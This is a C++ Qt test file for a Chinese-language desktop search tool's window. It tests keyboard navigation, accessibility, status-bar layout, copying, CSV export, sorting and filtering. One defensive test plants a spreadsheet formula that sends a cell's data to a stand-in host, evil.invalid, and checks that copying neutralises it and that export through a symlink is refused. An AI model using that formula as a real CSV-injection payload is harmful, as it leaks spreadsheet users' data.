// The window as a desktop program: the keyboard, what a screen reader hears,
// the results list's menu, copy, export, sorting and filter, and the layout
// of an enlarged window. Searches use stand-in passes that wait in the event
// loop as the real ones do.
#include <QAccessible>
#include <QAccessibleInterface>
#include <QAction>
#include <QApplication>
#include <QClipboard>
#include <QFile>
#include <QFileInfo>
#include <QHeaderView>
#include <QLabel>
#include <QMenu>
#include <QScrollBar>
#include <QStatusBar>
#include <QTemporaryDir>
#include <QWebEngineView>
#include <set>

#include "app/results_list.h"
#include "app/results_list_testing.h"
#include "window_fixture.h"

namespace tumbrix::testing {
namespace {

class DesktopWindow : public WindowTest {
  protected:
    void SetUp() override {
        WindowTest::SetUp();
        // Shortcuts and the Tab chain work in the active window only.
        window->activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(window.get()));
    }
    void TearDown() override {
        set_export_path_chooser({});
        WindowTest::TearDown();
    }

    ResultsList* list() const { return find<ResultsList>(u"超级列表框1"); }

    int add_row(const std::vector<Text>& cells) const {
        const int row = list_insert_row();
        for (size_t c = 0; c < cells.size(); ++c) list_set_cell(row, static_cast<int>(c), cells[c]);
        show_new_rows();
        return row;
    }
    std::vector<Text> column(int c) const {
        std::vector<Text> texts;
        for (int row = 0; row < list_row_count(); ++row) texts.push_back(list_cell_text(row, c));
        return texts;
    }
    // The rows shown, top to bottom, by the index the passes wrote them at.
    std::vector<int> shown_rows() const {
        const QList<int> rows = list()->shown_rows();
        return {rows.begin(), rows.end()};
    }
    std::vector<Text> shown_column(int c) const {
        std::vector<Text> texts;
        for (int row : shown_rows()) texts.push_back(list_cell_text(row, c));
        return texts;
    }
    QString status_count() const { return find<QLabel>(u"状态条1.行数")->text(); }
    void click_header(int column) {
        QHeaderView* header = list()->horizontalHeader();
        QTest::mouseClick(header->viewport(), Qt::LeftButton, {},
                          {header->sectionViewportPosition(column) + 5, header->height() / 2});
    }
    void key(QWidget* to, int k, Qt::KeyboardModifiers modifiers = {}) {
        QTest::keyClick(to, static_cast<Qt::Key>(k), modifiers);
    }
    QWidget* focused() const { return QApplication::focusWidget(); }
};

TEST_F(DesktopWindow, EnterInTheSearchBoxStartsASearchAndEscapeStopsIt) {
    int passes = 0;
    bool escaped = false;
    set_page_pass(SearchKind::engine, [&] {
        ++passes;
        during_next_wait([&] {
            expect_running_look();
            key(window.get(), Qt::Key_Escape);
            escaped = true;
            expect_idle_look();  // at once, while the pass still waits
        });
        wait_in_event_loop(100);
        add_row({"page row", "2 MB", "http://x.invalid/1"});
    });
    search_box()->setFocus();
    key(search_box(), Qt::Key_Return);
    EXPECT_EQ(passes, 1);
    EXPECT_TRUE(escaped);
    expect_idle_look();
    EXPECT_EQ(column(0), std::vector<Text>{"page row"});

    // Escape with no search running does nothing; Enter on an empty box says
    // what a click says.
    key(window.get(), Qt::Key_Escape);
    expect_idle_look();
    search_box()->clear();
    search_box()->setFocus();
    key(search_box(), Qt::Key_Enter);
    ASSERT_EQ(messages.size(), 1u);
    EXPECT_EQ(messages[0].text, "关键字不能为空！");
    EXPECT_EQ(passes, 1);
}

TEST_F(DesktopWindow, TheToolbarsWorkFromTheKeyboard) {
    // Tab reaches the mode toolbar on its checked button; arrows move, Space presses.
    QToolButton* cloud = mode_bar()->button(0);
    cloud->setFocus(Qt::TabFocusReason);
    key(cloud, Qt::Key_Right);
    EXPECT_EQ(focused(), mode_bar()->button(1));
    key(focused(), Qt::Key_Space);
    EXPECT_EQ(search_state().search_mode, 2);
    EXPECT_EQ(column_titles(), (std::vector<Text>{"资源文件名称", "地址"}));
    // The separator is skipped; from the last button the arrow wraps round.
    key(focused(), Qt::Key_Right);
    EXPECT_EQ(focused(), mode_bar()->button(3));
    key(focused(), Qt::Key_Right);
    EXPECT_EQ(focused(), cloud);

    // The source toolbar: Down twice from 讯6 reaches 纳米盘, Enter presses it.
    source_bar()->button(0)->setFocus(Qt::TabFocusReason);
    key(focused(), Qt::Key_Down);
    key(focused(), Qt::Key_Down);
    EXPECT_EQ(focused(), source_bar()->button(2));
    key(focused(), Qt::Key_Return);
    EXPECT_EQ(search_state().current_source, 3);
    EXPECT_TRUE(source_bar()->button(2)->isChecked());
    // End goes to 全部来源, the last button; the hidden hotfile button before
    // it is never reached: Up from there goes to 千脑.
    key(focused(), Qt::Key_End);
    EXPECT_EQ(focused(), source_bar()->button(7));
    key(focused(), Qt::Key_Up);
    EXPECT_EQ(focused(), source_bar()->button(5));
}

// Tab walks the controls a user works with, each toolbar once, and never
// enters a browser box or the advert strip.
TEST_F(DesktopWindow, TheTabChainHoldsTheWorkingControlsOnly) {
    // The browser boxes make their inner widgets once they show a page.
    for (Control box : {Control::超文本浏览框2, Control::超文本浏览框3})
        set_browser_address(box, "about:blank");
    wait_until([] { return false; }, 500);
    mode_bar()->button(0)->setFocus(Qt::TabFocusReason);
    std::vector<std::string> chain;
    for (int i = 0; i < 12; ++i) {
        QWidget* at = focused();
        ASSERT_NE(at, nullptr);
        QString name = at->objectName();
        for (QWidget* w = at; name.isEmpty() && w; w = w->parentWidget()) name = w->objectName();
        if (!chain.empty() && chain.front() == name.toStdString()) break;
        chain.push_back(name.toStdString());
        for (QWidget* w = at; w; w = w->parentWidget())
            EXPECT_EQ(qobject_cast<QWebEngineView*>(w), nullptr) << name.toStdString();
        key(at, Qt::Key_Tab);
    }
    std::vector<std::string> expected;
    for (const char16_t* name :
         {u"工具条1", u"超级按钮2", u"超级按钮1", u"工具条2", u"搜索框", u"按钮1", u"超级列表框1"})
        expected.push_back(QString::fromUtf16(name).toStdString());
    // Toolbar buttons have no names of their own: their toolbar's name stands.
    EXPECT_EQ(chain, expected);
}

// With rows listed, Tab enters the list and the next Tab leaves it, either
// way; the arrows move from row to row inside it.
TEST_F(DesktopWindow, TabEntersAndLeavesAListWithRows) {
    for (int i = 0; i < 34; ++i) add_row({"row", "1 KB", "http://x.invalid/"});
    start_button()->setFocus(Qt::TabFocusReason);
    key(start_button(), Qt::Key_Tab);
    ASSERT_EQ(focused(), list());
    key(list(), Qt::Key_Down);
    key(list(), Qt::Key_Down);
    EXPECT_EQ(focused(), list());
    EXPECT_GT(list()->currentIndex().row(), 0);
    key(list(), Qt::Key_Tab);
    ASSERT_NE(focused(), nullptr);
    EXPECT_TRUE(mode_bar()->isAncestorOf(focused()));
    key(focused(), Qt::Key_Tab, Qt::ShiftModifier);
    EXPECT_EQ(focused(), list());
    key(list(), Qt::Key_Tab, Qt::ShiftModifier);
    EXPECT_EQ(focused(), start_button());
}

// A search shows its rows from their first column, wherever the last one was
// scrolled to; the status bar's own part counts the rows and, while the
// search runs, names its page; the described part is left as it is.
TEST_F(DesktopWindow, ANewSearchStartsAtTheFirstColumnAndTheBarCountsItsRows) {
    for (int i = 0; i < 40; ++i) add_row({"old", "1 KB", "http://x.invalid/old"});
    list()->horizontalScrollBar()->setValue(list()->horizontalScrollBar()->maximum());
    ASSERT_GT(list()->horizontalScrollBar()->value(), 0);
    int scrolled = -1;
    std::vector<QString> counts;
    set_page_pass(SearchKind::engine, [&] {
        scrolled = list()->horizontalScrollBar()->value();
        add_row({"a", "1 KB", "http://x.invalid/a"});
        add_row({"b", "2 KB", "http://x.invalid/b"});
        wait_in_event_loop(20);
        counts.push_back(status_count());
        if (counts.size() == 2) running_flag(SearchKind::engine) = false;
    });
    click_start();
    EXPECT_EQ(scrolled, 0);
    EXPECT_EQ(counts, (std::vector<QString>{QStringLiteral(u"第 1 页 · 2 条"),
                                            QStringLiteral(u"第 2 页 · 4 条")}));
    wait_in_event_loop(20);
    EXPECT_EQ(status_count(), QStringLiteral(u"共 4 条"));
    auto* count = find<QLabel>(u"状态条1.行数");
    auto* part0 = find<QLabel>(u"状态条1.0");
    EXPECT_EQ(part0->text(), QStringLiteral(u"状态："));
    EXPECT_TRUE(count->isVisible());
    EXPECT_GT(count->x(), part0->x() + part0->fontMetrics().horizontalAdvance(part0->text()));
    // A described text needing the room keeps it: the count stands back.
    status_set_text(0, "状态：连接失败，搜索已停止！");
    EXPECT_FALSE(count->isVisible());
    add_row({"c", "3 KB", "http://x.invalid/c"});
    wait_in_event_loop(20);
    EXPECT_EQ(status_count(), QStringLiteral(u"共 5 条"));
    EXPECT_FALSE(count->isVisible());
    // A search that ends on a short text gives the room back, with no row to
    // come that would count again.
    status_set_text(0, "状态：");
    wait_in_event_loop(20);
    EXPECT_TRUE(count->isVisible());
    list_clear();
    wait_in_event_loop(20);
    EXPECT_EQ(status_count(), QString());
}

// Part 0 fills the bar whatever its text, and the bar's new size when the bar
// is resized.
TEST_F(DesktopWindow, TheStatusFillsTheBarWhateverItsTextAndSize) {
    auto* bar = find<QStatusBar>(u"状态条1");
    auto* part0 = find<QLabel>(u"状态条1.0");
    const QRect placed = part0->geometry();
    EXPECT_GE(placed.width(), bar->contentsRect().width() - 4);
    for (const char* text : {"状态：", "状态：已经搜索完毕！",
                             "状态：一段很长很长很长很长很长很长很长很长很长很长的状态文字"}) {
        status_set_text(0, text);
        QCoreApplication::sendPostedEvents();
        EXPECT_EQ(part0->geometry(), placed) << text;
    }
    bar->resize(bar->width() + 100, bar->height());
    QCoreApplication::sendPostedEvents();
    EXPECT_EQ(part0->geometry(), placed.adjusted(0, 0, 100, 0));
    bar->resize(bar->width() - 100, bar->height());
    QCoreApplication::sendPostedEvents();
    EXPECT_EQ(part0->geometry(), placed);
}

// With no browser to open a link, the window copies it and says so.
TEST_F(DesktopWindow, ALinkNoBrowserTakesIsCopiedInstead) {
    add_row({"name", "1 KB", "http://x.invalid/1"});
    browser_missing = true;
    list()->selectRow(0);
    on_results_double_clicked();
    EXPECT_EQ(opened, std::vector<Text>{"http://x.invalid/1"});
    EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral(u"http://x.invalid/1"));
    EXPECT_EQ(note_label(*list())->text(), QStringLiteral(u"无法打开浏览器，链接已复制"));
    EXPECT_TRUE(note_label(*list())->isVisible());
}

// Every control a user reaches is named and has a role; the list is read
// cell by cell; the start button's name is its caption, running or idle.
TEST_F(DesktopWindow, AScreenReaderHearsANameAndARoleForEveryReachableControl) {
    add_row({"网盘资料.rar", "12.5 MB", "http://x.invalid/1"});
    std::vector<QWidget*> reachable;
    for (QWidget* w : window->findChildren<QWidget*>()) {
        if (w->isVisibleTo(window.get()) && (w->focusPolicy() & Qt::TabFocus) && w->isEnabled())
            reachable.push_back(w);
    }
    ASSERT_FALSE(reachable.empty());
    for (QWidget* w : reachable) {
        QAccessibleInterface* a = QAccessible::queryAccessibleInterface(w);
        ASSERT_NE(a, nullptr) << w->objectName().toStdString();
        SCOPED_TRACE(w->objectName().toStdString());
        EXPECT_FALSE(a->text(QAccessible::Name).isEmpty());
        EXPECT_NE(a->role(), QAccessible::NoRole);
        EXPECT_NE(a->role(), QAccessible::Client);
    }
    auto name_of = [](QWidget* w) {
        return QAccessible::queryAccessibleInterface(w)->text(QAccessible::Name);
    };
    EXPECT_FALSE(name_of(search_box()).isEmpty());
    EXPECT_FALSE(name_of(find<QWidget>(u"超级按钮1")).isEmpty());
    EXPECT_EQ(QAccessible::queryAccessibleInterface(mode_bar())->role(), QAccessible::ToolBar);

    QAccessibleInterface* table = QAccessible::queryAccessibleInterface(list());
    ASSERT_NE(table, nullptr);
    EXPECT_EQ(table->role(), QAccessible::Table);
    EXPECT_FALSE(table->text(QAccessible::Name).isEmpty());
    ASSERT_NE(table->tableInterface(), nullptr);
    QAccessibleInterface* cell = table->tableInterface()->cellAt(0, 0);
    ASSERT_NE(cell, nullptr);
    EXPECT_EQ(cell->text(QAccessible::Name), QStringLiteral(u"网盘资料.rar"));
    EXPECT_EQ(table->tableInterface()->cellAt(0, 1)->text(QAccessible::Name),
              QStringLiteral(u"12.5 MB"));

    EXPECT_EQ(name_of(start_button()), QStringLiteral(u"开始搜索"));
    set_page_pass(SearchKind::engine, [&] {
        EXPECT_EQ(name_of(start_button()), QStringLiteral(u"停止搜索"));
        running_flag(SearchKind::engine) = false;
    });
    click_start();
}

TEST_F(DesktopWindow, ARowIsCopiedAndExportedWithItsChinese) {
    add_row({"第一个", "1 KB", "http://x.invalid/1"});
    add_row({"网盘资料, 第2部", "12.5 MB", "http://x.invalid/2?q=网盘"});

    // The context menu of the row under the pointer.
    std::unique_ptr<QMenu> menu(list()->make_context_menu(1));
    for (QAction* action : menu->actions()) {
        if (action->text() == QStringLiteral(u"打开链接")) action->trigger();
    }
    EXPECT_EQ(opened, std::vector<Text>{"http://x.invalid/2?q=网盘"});

    list()->setFocus();
    list()->selectRow(1);
    key(list(), Qt::Key_C, Qt::ControlModifier);
    EXPECT_EQ(QApplication::clipboard()->text(),
              QStringLiteral(u"网盘资料, 第2部\t12.5 MB\thttp://x.invalid/2?q=网盘"));

    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral(u"results.csv"));
    set_export_path_chooser([&](const QString&) { return path; });
    menu.reset(list()->make_context_menu(1));
    for (QAction* action : menu->actions()) {
        if (action->text() == QStringLiteral(u"导出 CSV…")) action->trigger();
    }
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QByteArray csv = file.readAll();
    // BOM, the header, the first row, then the Chinese row quoted for its comma.
    EXPECT_TRUE(csv.startsWith("\xEF\xBB\xBF"));
    EXPECT_TRUE(
        csv.endsWith("\r\n\""
                     "\xE7\xBD\x91\xE7\x9B\x98\xE8\xB5\x84\xE6\x96\x99"  // 网盘资料
                     ", \xE7\xAC\xAC"                                    // , 第
                     "2\xE9\x83\xA8\",\"12.5 MB\",\""                    // 2部",
                     "http://x.invalid/2?q=\xE7\xBD\x91\xE7\x9B\x98\"\r\n"))
        << csv.toStdString();
}

// A page title that is a spreadsheet formula, copied and exported; then an
// export to a planted link, which is refused and said.
TEST_F(DesktopWindow, FormulasAreCopiedAsTextAndNoExportGoesThroughALink) {
    add_row({"=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"click\")", "-1", "http://x.invalid/1"});
    list()->setFocus();
    list()->selectRow(0);
    key(list(), Qt::Key_C, Qt::ControlModifier);
    EXPECT_EQ(QApplication::clipboard()->text(),
              QStringLiteral(u"'=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"click\")\t'-1\t"
                             u"http://x.invalid/1"));

    QTemporaryDir dir;
    const QString target = dir.filePath(QStringLiteral(u"notes.txt"));
    const QString link = dir.filePath(QStringLiteral(u"results.csv"));
    {
        QFile file(target);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("keep");
    }
    ASSERT_TRUE(QFile::link(target, link));
    set_export_path_chooser([&](const QString&) { return link; });
    std::unique_ptr<QMenu> menu(list()->make_context_menu(0));
    for (QAction* action : menu->actions()) {
        if (action->text() == QStringLiteral(u"导出 CSV…")) action->trigger();
    }
    QFile file(target);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(), QByteArray("keep"));
    EXPECT_TRUE(QFileInfo(link).isSymLink());
    ASSERT_EQ(messages.size(), 1u);
    EXPECT_TRUE(messages[0].text.starts_with("所选文件是符号链接，未写入："));
}

// A header click during a search sorts at once; rows arriving later take
// their sorted place, and the passes still read every row by its index.
TEST_F(DesktopWindow, SizesSortDuringASearchAndLaterRowsTakeTheirPlace) {
    const std::vector<Text> sizes = {"1.1 GB", "不详", "700 KB", "<b>3.0 MB</b>", "12.5 MB"};
    std::vector<Text> shown_during_search;
    set_page_pass(SearchKind::engine, [&] {
        for (const Text& size : sizes) add_row({"row " + size, size, "http://x.invalid/" + size});
        during_next_wait([&] {
            click_header(1);
            shown_during_search = shown_column(1);
        });
        wait_in_event_loop(50);
        const int late = add_row({"late"});  // appended after the wait, its size last
        list_set_cell(late, 1, "1 B");
        list_set_cell(late, 2, "http://x.invalid/late");
        running_flag(SearchKind::engine) = false;
    });
    click_start();
    EXPECT_EQ(shown_during_search,
              (std::vector<Text>{"700 KB", "<b>3.0 MB</b>", "12.5 MB", "1.1 GB", "不详"}));
    EXPECT_EQ(shown_column(1),
              (std::vector<Text>{"1 B", "700 KB", "<b>3.0 MB</b>", "12.5 MB", "1.1 GB", "不详"}));
    // The rows stand as the pass wrote them, the late one last.
    EXPECT_EQ(column(1),
              (std::vector<Text>{"1.1 GB", "不详", "700 KB", "<b>3.0 MB</b>", "12.5 MB", "1 B"}));
    EXPECT_EQ(list_cell_text(5, 0), "late");
    EXPECT_EQ(list_cell_text(5, 2), "http://x.invalid/late");

    // A double-click opens the row the user sees under the pointer.
    const QRect top = list()->visualRect(list()->model()->index(0, 0));
    QTest::mouseClick(list()->viewport(), Qt::LeftButton, {}, top.center());
    QTest::mouseDClick(list()->viewport(), Qt::LeftButton, {}, top.center());
    EXPECT_EQ(opened, std::vector<Text>{"http://x.invalid/late"});

    click_header(1);
    EXPECT_EQ(shown_column(1),
              (std::vector<Text>{"1.1 GB", "12.5 MB", "<b>3.0 MB</b>", "700 KB", "1 B", "不详"}));
}

// The filter hides rows while a search keeps appending; each row still lands
// at the index the pass writes, and Escape shows them all again.
TEST_F(DesktopWindow, TheFilterHidesRowsWhileASearchAppendsToTheRightRows) {
    int pass = 0;
    set_page_pass(SearchKind::engine, [&] {
        ++pass;
        if (pass == 1) {
            add_row({"网盘 一", "1 MB", "http://x.invalid/1"});
            add_row({"other", "2 MB", "http://x.invalid/2"});
            during_next_wait([&] {
                key(window.get(), Qt::Key_F, Qt::ControlModifier);
                ASSERT_TRUE(list()->filter_open());
                filter_line(*list())->insert(QStringLiteral(u"网盘"));
            });
            wait_in_event_loop(50);
            return;
        }
        const int row = add_row({"网盘 三"});
        list_set_cell(row, 1, "3 MB");
        list_set_cell(row, 2, "http://x.invalid/3");
        add_row({"four", "4 MB", "http://x.invalid/4"});
        running_flag(SearchKind::engine) = false;
    });
    click_start();
    EXPECT_EQ(list_row_count(), 4);
    EXPECT_EQ(shown_rows(), (std::vector<int>{0, 2}));
    EXPECT_EQ(column(2), (std::vector<Text>{"http://x.invalid/1", "http://x.invalid/2",
                                            "http://x.invalid/3", "http://x.invalid/4"}));
    EXPECT_EQ(filter_count(*list())->text(), QStringLiteral(u"2 / 4"));
    ASSERT_TRUE(filter_line(*list())->hasFocus());
    key(filter_line(*list()), Qt::Key_Escape);
    EXPECT_FALSE(list()->filter_open());
    EXPECT_EQ(shown_rows(), (std::vector<int>{0, 1, 2, 3}));
}

// Enlarged, the list and the advert strip take the room; the other controls
// keep their places, and the rolling advert's top stays in the given terms.
TEST_F(DesktopWindow, TheListAndTheAdvertStripGrowWithTheWindow) {
    const QSize before = window->size();
    const QRect list_place = list()->geometry();
    auto* strip = find<QWidget>(u"超文本浏览框2");
    auto* status = find<QStatusBar>(u"状态条1");
    const QRect strip_place = strip->geometry();
    const QRect status_place = status->geometry();
    const QRect box_place = search_box()->geometry();
    const QRect button_place = start_button()->geometry();
    const int label_top = control_top(Control::超级链接框1);

    const int link_width = list()->columnWidth(2);
    window->resize(before + QSize(300, 200));
    EXPECT_EQ(list()->geometry(), list_place.adjusted(0, 0, 300, 200));
    EXPECT_EQ(list()->columnWidth(2), link_width + 300);
    EXPECT_EQ(list()->columnWidth(1), 160);
    EXPECT_EQ(strip->geometry(), strip_place.adjusted(0, 200, 300, 200));
    EXPECT_EQ(status->geometry(), status_place.translated(0, 200));
    EXPECT_EQ(search_box()->geometry(), box_place);
    EXPECT_EQ(start_button()->geometry(), button_place);
    EXPECT_EQ(control_top(Control::超级链接框1), label_top);
    set_control_top(Control::超级链接框1, 400);
    EXPECT_EQ(find<QWidget>(u"超级链接框1")->y(), 600);

    window->resize(before);
    EXPECT_EQ(list()->geometry(), list_place);
    EXPECT_EQ(list()->columnWidth(2), link_width);
    EXPECT_EQ(strip->geometry(), strip_place);
    EXPECT_EQ(control_top(Control::超级链接框1), 400);
}

// Shrunk as far as it goes, the window still shows every control whole, the
// status bar included, and the advert strip as the designed size shows it.
TEST_F(DesktopWindow, TheSmallestWindowStillShowsEveryControlAndTheStatusBar) {
    window->resize(200, 150);
    const QRect client = window->rect();
    auto* strip = find<QWidget>(u"超文本浏览框2");
    int controls = 0;
    for (QWidget* control : window->findChildren<QWidget*>(Qt::FindDirectChildrenOnly)) {
        if (!control->isVisibleTo(window.get()) || control == strip) continue;
        ++controls;
        EXPECT_TRUE(client.contains(control->geometry()))
            << control->objectName().toStdString() << " lies outside the client area";
    }
    EXPECT_GT(controls, 0);
    EXPECT_TRUE(client.contains(find<QStatusBar>(u"状态条1")->geometry()));
    // The strip is wider than the window by design; it loses at most its
    // lowest pixels, as at the designed size.
    EXPECT_GE(client.intersected(strip->geometry()).height(), strip->height() - 8);
}

}  // namespace
}  // namespace tumbrix::testing
